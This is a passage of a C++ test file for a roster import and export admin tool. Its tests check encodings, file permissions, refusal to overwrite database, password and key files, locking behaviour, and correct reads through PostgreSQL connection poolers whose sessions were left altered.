        const ToolRun e = tool({QStringLiteral("export"), file, QStringLiteral("--encoding"), QString::fromLatin1(encoding)});
        EXPECT_EQ(e.status, 0) << e.all().toStdString();
        EXPECT_TRUE(e.out.contains(QStringLiteral("exported 12 record(s) of user_info of "))) << e.out.toStdString();
        // The mode is read with stat() so that all the permission bits are compared: reading and
        // writing for the owner, nothing for anybody else, whatever umask the test runs under.
        struct stat st = {};
        ASSERT_EQ(::stat(QFile::encodeName(file).constData(), &st), 0);
        EXPECT_EQ(st.st_mode & 07777, 0600u);   // it holds the student numbers
        QStringList options = {QStringLiteral("import"), file, QStringLiteral("--sync")};
        // Written as gb18030 and read back as gbk, since the tool treats the latter as another
        // name of the former. If it did not, the record with 䶮 would be lost or changed here.
        if (QByteArrayView(encoding) == "gb18030")
            options << QStringLiteral("--encoding") << QStringLiteral("gbk");
        const ToolRun back = tool(options);
        EXPECT_EQ(back.status, 0) << back.all().toStdString();
        // "12 unchanged" is the tool's own judgement, and the comparison of the table after it an
        // independent one. The records with NULL are the delicate ones: the file can hold no more
        // than an empty field for them, and the sync must still leave them as NULL.
        EXPECT_TRUE(back.out.contains(QStringLiteral(": 0 new, 0 updated, 12 unchanged, 0 removed (not in the file)\n")))
            << back.all().toStdString();
        EXPECT_EQ(users(), before);
    }
    // An existing file is replaced only when told.
    const QString file = fixture->dir() + QStringLiteral("/export-utf-8.csv");
    const ToolRun exists = tool({QStringLiteral("export"), file});
    EXPECT_EQ(exists.status, 1);
    EXPECT_TRUE(exists.err.contains(QStringLiteral("hint: name another file, or add --force to replace it"))) << exists.err.toStdString();
    // The earlier export is overwritten with "old" first. Otherwise a --force that did nothing
    // would go unnoticed, since the file would still hold the right contents from the loop above.
    writeFile(*fixture, QStringLiteral("export-utf-8.csv"), "old");
    EXPECT_EQ(tool({QStringLiteral("export"), file, QStringLiteral("--force")}).status, 0);
    QFile written(file);
    ASSERT_TRUE(written.open(QIODevice::ReadOnly));
    EXPECT_TRUE(written.readAll().startsWith("\xEF\xBB\xBF姓名,学生证号,等级\n"));
    // Hidden files are listed too. A name with ".export" in it would be what is left of the file
    // that an export writes first and then puts in place of the target.
    EXPECT_EQ(QDir(fixture->dir()).entryList(QDir::Files | QDir::Hidden).filter(QStringLiteral(".export")), QStringList());
}

// A level the gate cannot read would not come back from the file: export names the records and
// writes nothing.
TEST(AdminTool, ExportRefusesRecordsTheGateCannotRead)
{
    SqliteFixture f;
    // Two levels that are no integers: 'abc', and 4.5, which a text column stores as the text
    // '4.5'. One good record is beside them, and it must not be exported alone: a file that lacks
    // two records would remove them when it was synced back.
    f.exec("CREATE TABLE user_info(\"姓名\" text PRIMARY KEY, \"学生证号\" text, \"等级\" text);"
           "INSERT INTO user_info VALUES ('ok', '1', '1'), ('text', 't', 'abc'), ('real', 'r', 4.5);");
    const QString file = f.dir() + QStringLiteral("/out.csv");
    const ToolRun r = tool({QStringLiteral("export"), file});
    EXPECT_EQ(r.status, 1);
    EXPECT_TRUE(r.err.contains(QStringLiteral("2 record(s) of user_info cannot be read as the login gate reads them, and would "
                                              "not come back from the file as they are: \"real\", \"text\"\n")))
        << r.err.toStdString();
    EXPECT_TRUE(r.err.endsWith(QStringLiteral("logingate-db export: nothing was written\n"))) << r.err.toStdString();
    EXPECT_FALSE(QFile::exists(file));
}

// Even with --force, export never puts its file where the alias is read from: its database and
// the files beside it, the settings file, the password file, a key; by any spelling or link.
TEST(AdminTool, ExportNeverReplacesAFileTheAliasReads)
{
    SqliteFixture f;
    f.exec("CREATE TABLE user_info(\"姓名\" text PRIMARY KEY, \"学生证号\" text, \"等级\" integer);");
    const QString db = f.dbPath();
    // Placeholders for the files that SQLite itself keeps beside a database while it is in use.
    // Overwriting one of them can ruin the database as surely as overwriting the main file, so
    // each has to be recognised and named.
    for (const char *suffix : {"-journal", "-wal", "-shm"})
        writeFile(f, QStringLiteral("book.db") + QLatin1StringView(suffix), "held");
    ASSERT_TRUE(QDir(f.dir()).mkdir(QStringLiteral("sub")));
    // Other ways to the same files: a path with "..", a hard link, which shares the inode under
    // another name and cannot be told by its path, and a symbolic link to the settings. Each must
    // be refused with the same words as the plain name.
    ASSERT_EQ(::link(QFile::encodeName(db).constData(), QFile::encodeName(f.dir() + QStringLiteral("/hard.db")).constData()), 0);
    ASSERT_TRUE(QFile::link(f.aliasesFile(), f.dir() + QStringLiteral("/settings-link.ini")));
    const std::vector<std::pair<QString, QString>> sqliteCases = {
        {db, QStringLiteral("the SQLite database of the alias")},
        {f.dir() + QStringLiteral("/sub/../book.db"), QStringLiteral("the SQLite database of the alias")},
        {f.dir() + QStringLiteral("/hard.db"), QStringLiteral("the SQLite database of the alias")},
        {db + QStringLiteral("-journal"), QStringLiteral("the SQLite database's journal file")},
        {db + QStringLiteral("-wal"), QStringLiteral("the SQLite database's wal file")},
        {db + QStringLiteral("-shm"), QStringLiteral("the SQLite database's shm file")},
        {f.aliasesFile(), QStringLiteral("the settings file being read")},
        {f.dir() + QStringLiteral("/settings-link.ini"), QStringLiteral("the settings file being read")},
    };
    // Reads the file that must be spared before and after the attempt and compares the bytes,
    // since an error message alone would not show that nothing was touched. `kept` is given apart
    // from `target`, because the target may be a link or a roundabout path to it.
    const auto refused = [](const QString &target, const QString &what, const QString &kept) {
        SCOPED_TRACE(target.toStdString());
        QFile before(kept);
        EXPECT_TRUE(before.open(QIODevice::ReadOnly));
        const QByteArray bytes = before.readAll();
        const ToolRun r = tool({QStringLiteral("export"), target, QStringLiteral("--force")});
        EXPECT_EQ(r.status, 1) << r.all().toStdString();
        EXPECT_TRUE(r.err.contains(QStringLiteral(" is ") + what)) << r.err.toStdString();
        EXPECT_TRUE(r.err.contains(QStringLiteral("an export never replaces it, --force or not"))) << r.err.toStdString();
        EXPECT_TRUE(r.err.contains(QStringLiteral("nothing was written"))) << r.err.toStdString();
        QFile after(kept);
        EXPECT_TRUE(after.open(QIODevice::ReadOnly));
        EXPECT_EQ(after.readAll(), bytes);
    };
    for (const auto &[target, what] : sqliteCases)
        refused(target, what, target.endsWith(u".ini") ? f.aliasesFile() : QFileInfo(target).canonicalFilePath());
    // The placeholders hold no journal that SQLite could use, and the next step has to read the
    // database for a real export. That export goes to an ordinary name with the same --force and
    // succeeds, so it was the target and not the option that was refused.
    for (const char *suffix : {"-journal", "-wal", "-shm"})
        QFile::remove(db + QLatin1StringView(suffix));
    const ToolRun elsewhere = tool({QStringLiteral("export"), f.dir() + QStringLiteral("/out.csv"), QStringLiteral("--force")});
    EXPECT_EQ(elsewhere.status, 0) << elsewhere.all().toStdString();

    // A server's alias: its password file and its key, which are read before any server is.
    const QString passfile = writeFile(f, QStringLiteral("pg.pass"), "127.0.0.1:5432:d:u:PASSWORD\n");
    const QString key = writeFile(f, QStringLiteral("client.key"), "key");
    // The alias now speaks of a server that does not have to exist: the refusal rests on the
    // settings alone and comes before any connection. The other file names of such an alias are
    // compared with the target in the same way as the SQLite paths were.
    f.writeAliases(QStringLiteral("[book]\ndriver = postgresql\nhost = 127.0.0.1\ndbname = d\nuser = u\npassfile = %1\n"
                                  "sslkey = %2\n")
                       .arg(passfile, key));
    refused(passfile, QStringLiteral("the password file of the alias"), passfile);
    refused(key, QStringLiteral("the alias's sslkey"), key);
}

// A roster with its header row alone imports nothing, and says so rather than succeed quietly.
TEST(AdminTool, AHeaderOnlyRosterIsWarnedOf)
{
    SqliteFixture f;
    f.exec("CREATE TABLE user_info(\"姓名\" text PRIMARY KEY, \"学生证号\" text, \"等级\" integer);");
    // Nothing but the header. The status is 0, because the file is well-formed and an import of no
    // rows into an empty table changes nothing; the warning is there for the administrator who
    // exported the wrong sheet. With --sync the same file is refused, which
    // SyncAsksBeforeEmptyingMostOfTheTable covers.
    const QString file = writeFile(f, QStringLiteral("header.csv"), "姓名,学生证号,等级\n");
    const ToolRun r = tool({QStringLiteral("import"), file});
    EXPECT_EQ(r.status, 0) << r.all().toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("imported 0 row(s)"))) << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("warning: the file has no records: %1 holds its header row alone").arg(file)))
        << r.out.toStdString();
}

// A whole roster imported again without --replace is refused in one summary, not a line a row.
TEST_P(AdminTest, RefusedReimportIsSaidOnce)
{
    init();
    QByteArray csv = "姓名,学生证号,等级\n";
    for (int i = 0; i < 20000; ++i)
        csv += "u" + QByteArray::number(i) + "," + QByteArray::number(i) + ",1\n";
    const QString file = writeFile(*fixture, QStringLiteral("roster.csv"), csv);
    ASSERT_EQ(tool({QStringLiteral("import"), file}).status, 0);
    const ToolRun again = tool({QStringLiteral("import"), file});
    EXPECT_EQ(again.status, 1);
    // The whole of the error output is compared, not a part of it, so a single line too many would
    // fail the test. Five names are listed with their lines and the rest is counted: 20000 - 5 =
    // 19995.
    EXPECT_EQ(again.err, file + QStringLiteral(": 20000 names are already in user_info: line 2 \"u0\", line 3 \"u1\", "
                                               "line 4 \"u2\", line 5 \"u3\", line 6 \"u4\" and 19995 more\n"
                                               "logingate-db import: hint: --replace updates their records; --sync makes the "
                                               "table equal to the file, and also removes the names the file lacks\n"
                                               "logingate-db import: nothing was written: 20000 names already there (use "
                                               "--replace or --sync)\n"));
}

// Rosters as schools save them: each is read, or refused with what to do, and each separator
// and ignored column is named.
TEST(AdminTool, RostersAsTheyArrive)
{
    // Builds a header and two records with the given separator. `extra` adds a name to the header
    // alone; the case that uses it puts the matching values into the records itself. The first
    // name holds a character that GB18030 has and GBK lacks, so each successful case also tests
    // the decoding.
    const auto roster = [](const QString &separator, const QString &extra = {}) {
        const QString more = extra.isEmpty() ? QString() : separator + extra;
        return QStringList{QStringLiteral("姓名"), QStringLiteral("学生证号"), QStringLiteral("等级")}.join(separator) + more
            + u'\n' + QStringList{QStringLiteral("刘䶮"), QStringLiteral("L1"), QStringLiteral("1")}.join(separator) + u'\n'
            + QStringList{QStringLiteral("张三"), QStringLiteral("Z2"), QStringLiteral("2")}.join(separator) + u'\n';
    };
    // These encoders write no byte-order mark of their own accord, which is why the UTF-16 cases
    // put FF FE or FE FF in front by hand. The tool has nothing else to tell the two byte orders
    // by.
    QStringEncoder gb18030("GB18030"), le(QStringEncoder::Utf16LE), be(QStringEncoder::Utf16BE);
    struct Case
    {
        const char *label;
        QByteArray bytes;
        QStringList options;
        int status;
        QString said;
    };
    // The samples with NUL bytes are given with their length, as a literal would otherwise end at
    // the first one. "\x7F" and "ELF" are two literals because E is a hexadecimal digit and would
    // be taken into the escape. The separators are not announced by any option: the tool has to
    // find each from the header.
    const std::vector<Case> cases = {
        {"GB18030 read as gbk", gb18030.encode(roster(QStringLiteral(","))), {QStringLiteral("--encoding"), QStringLiteral("gbk")}, 0,
         QStringLiteral("as GB18030, the superset of GBK, its fields separated by commas\n")},
        {"UTF-16LE", "\xFF\xFE" + QByteArray(le.encode(roster(QStringLiteral("\t")))), {}, 0,
         QStringLiteral("as UTF-16LE, by its byte-order mark, its fields separated by tabs\n")},
        {"UTF-16BE", "\xFE\xFF" + QByteArray(be.encode(roster(QStringLiteral(";")))), {}, 0,
         QStringLiteral("as UTF-16BE, by its byte-order mark, its fields separated by semicolons\n")},
        {"full-width commas in GB18030", gb18030.encode(roster(QStringLiteral("\uFF0C"))), {QStringLiteral("--encoding=gb18030")}, 0,
         QStringLiteral("its fields separated by full-width commas (\uFF0C)\n")},
        {"an extra column", roster(QStringLiteral(","), QStringLiteral("班级")).toUtf8().replace("L1,1\n", "L1,1,一班\n").replace("Z2,2\n", "Z2,2,二班\n"), {}, 0,
         QStringLiteral("\nignoring the column(s) \"班级\": only 姓名, 学生证号 and 等级 are imported\n")},
        {"xlsx", QByteArray("PK\x03\x04\x14\x00\x06\x00", 8) + "xl/workbook.xml", {}, 1,
         QStringLiteral("logingate-db import: hint: save it as CSV: in LibreOffice Calc")},
        {"binary", QByteArray("\x7F" "ELF\x02\x01\x01\x00\x00\x00", 10), {}, 1,
         QStringLiteral("it is not text (it holds NUL bytes)")},
        {"a near header name", QByteArray("姓名,学号,等级\n刘䶮,L1,1\n"), {}, 1,
         QStringLiteral("missing: 学生证号 (\"学号\": did you mean 学生证号?)")},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.label);
        SqliteFixture f;
        f.exec(UserTable);
        const QString file = f.dir() + QStringLiteral("/roster.csv");
        QFile out(file);
        ASSERT_TRUE(out.open(QIODevice::WriteOnly));
        out.write(c.bytes);
        out.close();
        const ToolRun r = tool(QStringList{QStringLiteral("import"), file} + c.options);
        EXPECT_EQ(r.status, c.status) << r.all().toStdString();
        EXPECT_TRUE(r.all().contains(c.said)) << c.said.toStdString() << "\n" << r.all().toStdString();
        // The ignored column is to be named once, and in no other case at all. all() joins both
        // streams, so a second mention, in a warning for example, would be counted as well.
        EXPECT_EQ(r.all().count(QStringLiteral("班级")), c.label == std::string("an extra column") ? 1 : 0);
        if (c.status == 0) {
            // The names are looked up as the gate would, so that they must have arrived as the
            // right characters and not just as the right number of rows. The first is written with
            // an escape here, and with the character itself above; both are U+4DAE.
            EXPECT_EQ(lookUp(QStringLiteral("刘\u4DAE")), u"L1");
            EXPECT_EQ(lookUp(QStringLiteral("张三")), u"Z2");
        } else {
            EXPECT_TRUE(r.err.endsWith(QStringLiteral("nothing was written\n"))) << r.err.toStdString();
        }
    }
}

// A character that GB18030 has and GBK lacks comes through an import as itself, and the gate
// finds the name; an export in GB18030 writes it as GB18030 does.
TEST_P(AdminTest, Gb18030OnlyCharactersSurvive)
{
    init();
    const QString name = QStringLiteral("刘\u4DAE");
    const QByteArray bytes = QStringEncoder("GB18030").encode(QStringLiteral("姓名,学生证号,等级\n%1,L7,1\n").arg(name));
    // Makes sure of the premise: Qt's encoder writes 刘 as C1 F5 and U+4DAE as the two bytes FE 9F.
    // With another encoding of that character the import below would be testing something else.
    ASSERT_TRUE(bytes.contains("\xC1\xF5\xFE\x9F"));
    const ToolRun r = tool({QStringLiteral("import"), writeFile(*fixture, QStringLiteral("gb.csv"), bytes),
                            QStringLiteral("--encoding"), QStringLiteral("gbk")});
    EXPECT_EQ(r.status, 0) << r.all().toStdString();
    EXPECT_EQ(lookUp(name), u"L7");
    // Asks the table itself for the exact name, besides the lookup: a name stored in some
    // substitute form could still be found if the lookup changed its text the same way. The export
    // must then give the same four bytes back.
    EXPECT_EQ(users().count(name), 1u);
    const QString file = fixture->dir() + QStringLiteral("/back.csv");
    ASSERT_EQ(tool({QStringLiteral("export"), file, QStringLiteral("--encoding=gb18030")}).status, 0);
    QFile back(file);
    ASSERT_TRUE(back.open(QIODevice::ReadOnly));
    EXPECT_TRUE(back.readAll().contains("\xC1\xF5\xFE\x9F,L7,1\n"));
}

// The gate's logins while an import replaces every record of 400,000, and while a sync removes
// half of them: each is answered with the old record or the new, never refused. The import
// pauses just before its commit, where everything but the commit is done; the lookups then
// read the old records, and go on through the commit to the new.
TEST_P(AdminTest, LoginsGoOnDuringAnImportAndASync)
{
    constexpr int Rows = 400000;
    init();
    // Filled by a single statement in the database, with u0 to u399999. The size matters: the
    // import has to be large enough that a design which locks readers out while it writes would be
    // noticed by the lookups below.
    fixture->exec("WITH RECURSIVE n(i) AS (SELECT 0 UNION ALL SELECT i + 1 FROM n WHERE i < " + std::to_string(Rows - 1)
                  + ") INSERT INTO user_info SELECT 'u' || i, 'old' || i, 1 FROM n;");
    // `half` starts as a copy of the header alone. The first file changes every record to "new"
    // with level 2; the second holds the even names, as "sync" with level 3, so that a sync with
    // it updates 200,000 records and removes as many.
    QByteArray all = "姓名,学生证号,等级\n", half = all;
    for (int i = 0; i < Rows; ++i) {
        const QByteArray n = QByteArray::number(i);
        all += "u" + n + ",new" + n + ",2\n";
        if (i % 2 == 0)
            half += "u" + n + ",sync" + n + ",3\n";
    }
    struct Step
    {
        const char *label;
        QByteArray file;
        QString option;
        QString before, after;   // u{i}'s student number before and after, "(none)" for no record
        int removedFrom;         // every odd name is removed from this step on
    };
    // The second step starts from what the first one left, so its `before` is the other's `after`,
    // and the order cannot be changed. removedFrom is used as a flag: 0 while all names remain, 1
    // where the odd ones go.
    const std::vector<Step> steps = {
        {"an import that changes every record", all, QStringLiteral("--replace"), QStringLiteral("old"), QStringLiteral("new"), 0},
        {"a sync that removes half", half, QStringLiteral("--sync"), QStringLiteral("new"), QStringLiteral("sync"), 1},
    };
    // Even and odd names from the beginning, the middle and the very end of the table, as a change
    // might reach some parts of it earlier than others.
    const std::vector<int> probes = {0, 1, 7, 199999, 200000, Rows - 1};
    for (const Step &step : steps) {
        SCOPED_TRACE(step.label);
        const QString file = writeFile(*fixture, QStringLiteral("step.csv"), step.file);
        // The answer for u{i} on either side of the commit. In the second step, expected(7, false)
        // is "new7" and expected(7, true) is "(none)", while expected(0, true) is "sync0".
        const auto expected = [&](int i, bool after) {
            if (after && step.removedFrom && i % 2 == 1)
                return QStringLiteral("(none)");
            return (after ? step.after : step.before) + QString::number(i);
        };
        PausedTool p({QStringLiteral("import"), file, step.option}, QStringLiteral("commit"));
        ASSERT_TRUE(p.paused());
        for (const int i : probes)
            EXPECT_EQ(lookUp(QStringLiteral("u%1").arg(i)), expected(i, false)) << i;
        // Through the commit, until the import has ended.
        std::atomic<bool> done{false};
        std::atomic<int> refused{0}, wrong{0}, made{0};
        std::thread logins([&] {
            // Goes on until the import has ended and makes at least 2 × 6 = 12 lookups, even if
            // the commit is over sooner. Either the old or the new answer is right, as the commit
            // can fall between any two lookups. An exception is counted apart: it would be a login
            // refused because of the import.
            for (int k = 0; !done || k < 2 * int(probes.size()); ++k) {
                const int i = probes[size_t(k) % probes.size()];
                try {
                    const QString number = lookUp(QStringLiteral("u%1").arg(i));
                    if (number != expected(i, false) && number != expected(i, true))
                        ++wrong;
                } catch (const engine::Error &) {
                    ++refused;
                }
                ++made;
            }
        });
        // Resumed after the lookups have been started, so that they run across the commit. `done`
        // is set when the tool has ended, and the thread is joined before the counters are
        // compared. From then on just the new answers are right.
        p.resume();
        const ToolRun r = p.finish();
        done = true;
        logins.join();
        EXPECT_EQ(r.status, 0) << r.all().toStdString();
        EXPECT_EQ(refused, 0);
        EXPECT_EQ(wrong, 0);
        EXPECT_GT(made, 0);
        for (const int i : probes)
            EXPECT_EQ(lookUp(QStringLiteral("u%1").arg(i)), expected(i, true)) << i;
    }
}

// A second import while one is under way waits for it, or gives up within connect_timeout
// and writes nothing; neither loses what it writes.
TEST(AdminTool, SecondWriterWaitsOrGivesUp)
{
    SqliteFixture f;
    f.exec(UserTable + "INSERT INTO user_info VALUES ('a', '1', 1);");
    // One second in place of the default, so that the second import gives up soon. The setting is
    // added to the fixture's own section and holds for both imports, but the first has taken its
    // lock by the time it could matter.
    f.writeAliases(f.section() + QStringLiteral("connect_timeout = 1\n"));
    const QString first = f.dir() + QStringLiteral("/first.csv"), second = f.dir() + QStringLiteral("/second.csv");
    for (const auto &[path, text] : {std::pair{first, "姓名,学生证号,等级\nb,2,1\n"}, std::pair{second, "姓名,学生证号,等级\nc,3,1\n"}}) {
        QFile out(path);
        ASSERT_TRUE(out.open(QIODevice::WriteOnly));
        out.write(text);
    }
    // Held just before its commit, the first import has the write lock and has written all it will
    // write. The second one must wait out its second and fail, and a lookup still finds no 'b', as
    // nothing has been committed.
    PausedTool p({QStringLiteral("import"), first}, QStringLiteral("commit"));
    ASSERT_TRUE(p.paused());
    const ToolRun waited = tool({QStringLiteral("import"), second});
    EXPECT_EQ(waited.status, 1);
    EXPECT_TRUE(waited.err.contains(QStringLiteral("is locked: another program was writing it for all of the 1 s that "
                                                   "connect_timeout allows")))
        << waited.err.toStdString();
    EXPECT_TRUE(waited.err.endsWith(QStringLiteral("nothing was written\n"))) << waited.err.toStdString();
    EXPECT_EQ(lookUp(QStringLiteral("b")), u"(none)");
    p.resume();
    EXPECT_EQ(p.finish().status, 0);
    // The refused import is run again once the first is through, and now succeeds. The three
    // lookups show that neither import undid the other: 'a' was there before, 'b' came with the
    // first and 'c' with the second.
    EXPECT_EQ(tool({QStringLiteral("import"), second}).status, 0);
    EXPECT_EQ(lookUp(QStringLiteral("a")), u"1");
    EXPECT_EQ(lookUp(QStringLiteral("b")), u"2");
    EXPECT_EQ(lookUp(QStringLiteral("c")), u"3");
}

// Another connection to a SQLite file, in a process of its own, that holds what its statements
// leave it holding (a reader's lock after "BEGIN; SELECT ...", a writer's after "BEGIN
// IMMEDIATE") until it is destroyed; it says when it holds it, and the test waits for that.
class SqliteHolder
{
public:
    SqliteHolder(const QString &db, const QByteArray &statements)
    {
        // A separate process, because SQLite's locks are to be met as another program's. The shell
        // reads its commands from a pipe that stays open, so it keeps the transaction as long as
        // the test wants. After .bail, a statement that fails ends the shell, and held() stays
        // false instead of claiming a lock that was not taken.
        m_process.start(QStringLiteral("sqlite3"), {db});
        m_process.waitForStarted();
        // A child of its own says so, whose output no buffer of the shell's holds; the holder
        // then waits for its next command, which comes when the test ends.
        m_process.write(".bail on\n" + statements + "\n.shell echo held\n");
        m_process.waitForBytesWritten();
        // What the statements print comes before it, or after it from sqlite3's own buffer.
        while (!m_held && (m_process.canReadLine() || m_process.waitForReadyRead(30000))) {
            while (!m_held && m_process.canReadLine())
                m_held = m_process.readLine().trimmed() == "held";
        }
    }
    ~SqliteHolder()
    {
        // The end of its input makes the shell leave, which rolls its transaction back and frees
        // the lock. Killing it is the second choice, after 10 s; the locks go with the process
        // then too.
        m_process.closeWriteChannel();
        if (!m_process.waitForFinished(10000))
            m_process.kill();
        m_process.waitForFinished(5000);
    }
    bool held() const { return m_held; }

private:
    QProcess m_process;
    bool m_held = false;
};

// An import that waits for another program says which: one that reads the file (a
// transaction left open after a SELECT, as a desk user's sqlite3 can leave one) keeps the
// import from committing; one that writes keeps it from starting. Nothing is written either way.
TEST(AdminTool, AnImportThatWaitsSaysWhetherAReaderOrAWriterHoldsTheFile)
{
    // A reader's lock lets an import begin and write, but stands in the way of its commit; BEGIN
    // IMMEDIATE takes the write lock, so the import cannot even begin. The two messages differ
    // since the remedies do: one looks for a forgotten reader, the other waits for a writer.
    const std::vector<std::pair<QByteArray, QString>> holders = {
        {"BEGIN; SELECT count(*) FROM user_info;", QStringLiteral("is locked: a program is reading it, and did not finish "
                                                                   "within the 1 s that connect_timeout allows")},
        {"BEGIN IMMEDIATE;", QStringLiteral("is locked: another program was writing it for all of the 1 s that "
                                            "connect_timeout allows")},
    };
    for (const auto &[statements, said] : holders) {
        SCOPED_TRACE(statements.toStdString());
        // Both with an empty table and with one record, because an import into an empty table
        // sends its rows straight to the database and otherwise compares them first. The lock is
        // thus met at different points, and the message must come out the same.
        for (const char *existing : {"", "INSERT INTO user_info VALUES ('a', '1', 1);"}) {
            SqliteFixture f;
            f.exec(UserTable + existing);
            f.writeAliases(f.section() + QStringLiteral("connect_timeout = 1\n"));
            const QString file = f.dir() + QStringLiteral("/roster.csv");
            QFile out(file);
            ASSERT_TRUE(out.open(QIODevice::WriteOnly));
            out.write("姓名,学生证号,等级\nb,2,1\n");
            out.close();
            // Declared after the fixture and so destroyed before it: the shell has let go of the
            // file by the time the fixture removes it.
            SqliteHolder holder(f.dbPath(), statements);
            ASSERT_TRUE(holder.held());
            const ToolRun r = tool({QStringLiteral("import"), file});
            EXPECT_EQ(r.status, 1) << r.all().toStdString();
            EXPECT_TRUE(r.err.contains(said)) << r.err.toStdString();
            EXPECT_TRUE(r.err.endsWith(QStringLiteral("nothing was written\n"))) << r.err.toStdString();
        }
    }
}

// Whatever clients holding a role leave in the pooler's server connections for it (a
// temporary user_info, a session search_path) changes nothing that check, why or an import
// says or does through the pooler: they read and write the real table.
TEST(PooledSessions, CheckWhyAndImportReadTheRealTable)
{
    if (!pgServerAvailable() || !PgServer::pooler().available())
        GTEST_SKIP() << "no test PostgreSQL server with PgBouncer (scripts/test starts them)";
    PgFixture f;
    f.exec(UserTable + "INSERT INTO user_info VALUES ('alice', 'Pass01', 2), ('张三', '20230001', 3);");
    const std::vector<std::string> sets = {"SET search_path = pg_catalog", "SET search_path = nowhere"};
    {
        const DeskRole desk(f);
        // Four server connections of the pool are left with the settings and a false user_info in
        // which 'mallory' has a record. The next lines make sure of it with a plain session: it
        // must see her, or the rest of the test would pass without proving anything.
        poisonPool(desk.role(), desk.password(), 4, sets);
        PgSession plain(desk.role(), desk.password(), PgServer::pooler());
        ASSERT_EQ(plain.exec("SELECT count(*) FROM user_info WHERE \"姓名\" = 'mallory'"), "1");
        f.writeAliases(desk.pooledSection());
        const ToolRun check = tool({QStringLiteral("check")});
        // The real table has two records, the false one another content. "mallory" must not be
        // found although the session's own table has her, and alice must be, so each command is
        // seen to name the table it means and not to trust the search path.
        EXPECT_TRUE(check.out.contains(QRegularExpression(QStringLiteral("\nrows +2\n")))) << check.all().toStdString();
        const ToolRun mallory = tool({QStringLiteral("why"), QStringLiteral("mallory")});
        EXPECT_TRUE(mallory.out.contains(QStringLiteral("\"mallory\" not found"))) << mallory.all().toStdString();
        const ToolRun alice = tool({QStringLiteral("why"), QStringLiteral("alice")});
        EXPECT_TRUE(alice.out.contains(QStringLiteral("\"alice\" can log in"))) << alice.all().toStdString();
    }
    // The administrator's role, through a pool of its own left the same way.
    poisonPool(f.role(), f.password(), 4, sets);
    PgSession plain(f.role(), f.password(), PgServer::pooler());
    ASSERT_EQ(plain.exec("SELECT count(*) FROM user_info WHERE \"姓名\" = 'mallory'"), "1");
    // The administrator's role gets an alias that goes through the pooler as well, for a sync both
    // reads the table and writes to it. Writing into the temporary table would look like success
    // and be gone with the session.
    f.writeAliases(f.sectionWith(QStringLiteral("host = %1\nport = %2\n")
                                     .arg(QString::fromStdString(PgServer::pooler().host), QString::fromStdString(PgServer::port()))));
    const QString file = f.dir() + QStringLiteral("/roster.csv");
    QFile out(file);
    ASSERT_TRUE(out.open(QIODevice::WriteOnly));
    out.write("姓名,学生证号,等级\nalice,Pass02,2\nbob,B-1,1\n");
    out.close();
    // Against the two records: alice has a new number, bob is new and 张三 is missing from the file,
    // hence 1 updated, 1 new and 1 removed. Had the sync compared with the false table, these
    // counts would be others.
    const ToolRun sync = tool({QStringLiteral("import"), file, QStringLiteral("--sync")});
    EXPECT_EQ(sync.status, 0) << sync.all().toStdString();
    EXPECT_TRUE(sync.out.contains(QStringLiteral("1 new, 1 updated, 0 unchanged, 1 removed"))) << sync.all().toStdString();
    const ToolRun removed = tool({QStringLiteral("remove"), QStringLiteral("bob")});
    EXPECT_EQ(removed.status, 0) << removed.all().toStdString();
    // Back to the direct connection for the final lookups, so that they read the server without
    // the pooler between. The last query goes through it on purpose: the false table must still
    // have its "made-up" number, as the import had no business there.
    f.writeAliases(f.section());
    EXPECT_EQ(lookUp(QStringLiteral("alice")), u"Pass02");
    EXPECT_EQ(lookUp(QStringLiteral("张三")), u"(none)");
    EXPECT_EQ(lookUp(QStringLiteral("bob")), u"(none)");
    EXPECT_EQ(plain.exec("SELECT \"学生证号\" FROM user_info WHERE \"姓名\" = 'alice'"), "made-up");
    // The role's temporary tables go with its backends, before the fixture drops the role.
    pgAdminExec("SELECT pg_terminate_backend(pid) FROM pg_stat_activity WHERE usename = '" + f.role() + "'");
    f.waitUntilNoBackends();
}

// A client left every server connection of the standby's pooler with a default isolation of
// serializable, which a standby refuses at a transaction's first snapshot: check and why read
// through them as before, since each of their transactions names its own.
TEST(PooledSessions, TheToolReadsAStandbyLeftSerializable)
{
    if (!pgServerAvailable() || !PgServer::standby().available() || !PgServer::standbyPooler().available())
        GTEST_SKIP() << "no test standby with PgBouncer before it (scripts/test starts them)";
    PgFixture f;
    f.exec(UserTable + "INSERT INTO user_info VALUES ('alice', 'Pass01', 2), ('张三', '20230001', 3);");
    const DeskRole desk(f);
    // Table, record and role are made on the primary and reach the standby by replication, some
    // time later. Without this wait the connections to the standby could fail because the role is
    // not known there yet.
    f.waitForStandby(PgServer::standby());
    setInPool(desk.role(), desk.password(), 4, {"SET default_transaction_isolation = serializable"},
              PgServer::standbyPooler());
    {
        PgSession plain(desk.role(), desk.password(), PgServer::standbyPooler());
        // A plain query through the pool has to fail, which shows that the setting is really in
        // place. The session is closed at the end of this block, before the tool asks the pooler
        // for a connection.
        ASSERT_EQ(plain.tryExec("SELECT count(*) FROM user_info"), std::nullopt) << "the pool was not left serializable";
    }
    f.writeAliases(desk.pooledSection(PgServer::standbyPooler()));
    const ToolRun check = tool({QStringLiteral("check")});
    EXPECT_TRUE(check.out.contains(QRegularExpression(QStringLiteral("\nrows +2\n")))) << check.all().toStdString();
    EXPECT_FALSE(check.all().contains(QStringLiteral("serializable"))) << check.all().toStdString();
    const ToolRun alice = tool({QStringLiteral("why"), QStringLiteral("alice")});
    EXPECT_TRUE(alice.out.contains(QStringLiteral("\"alice\" can log in"))) << alice.all().toStdString();
    pgAdminExec("SELECT pg_terminate_backend(pid) FROM pg_stat_activity WHERE usename = '" + desk.role() + "'",
                PgServer::standby());
}

// logingate-db in a child with its own umask, or as another user (root only).
ToolRun toolAs(const QStringList &args, mode_t umask, const QString &user = {})
{
    // The umask is set in the child between fork and exec, so the test's own process keeps its
    // umask, and the files that it makes in the meantime their modes. Another user is taken on by
    // setpriv, with the same number for user and group and without further groups, which needs
    // root.
    QProcess p;
    p.setChildProcessModifier([umask] { ::umask(umask); });
    if (user.isEmpty())
        p.start(QStringLiteral(LOGINGATE_DB), args);
    else
        p.start(QStringLiteral("setpriv"), QStringList{QStringLiteral("--reuid=") + user, QStringLiteral("--regid=") + user,
                                                       QStringLiteral("--clear-groups"), QStringLiteral(LOGINGATE_DB)} + args);
    EXPECT_TRUE(p.waitForFinished(60000));
    return {p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -1, QString::fromUtf8(p.readAllStandardOutput()),
            QString::fromUtf8(p.readAllStandardError())};
}

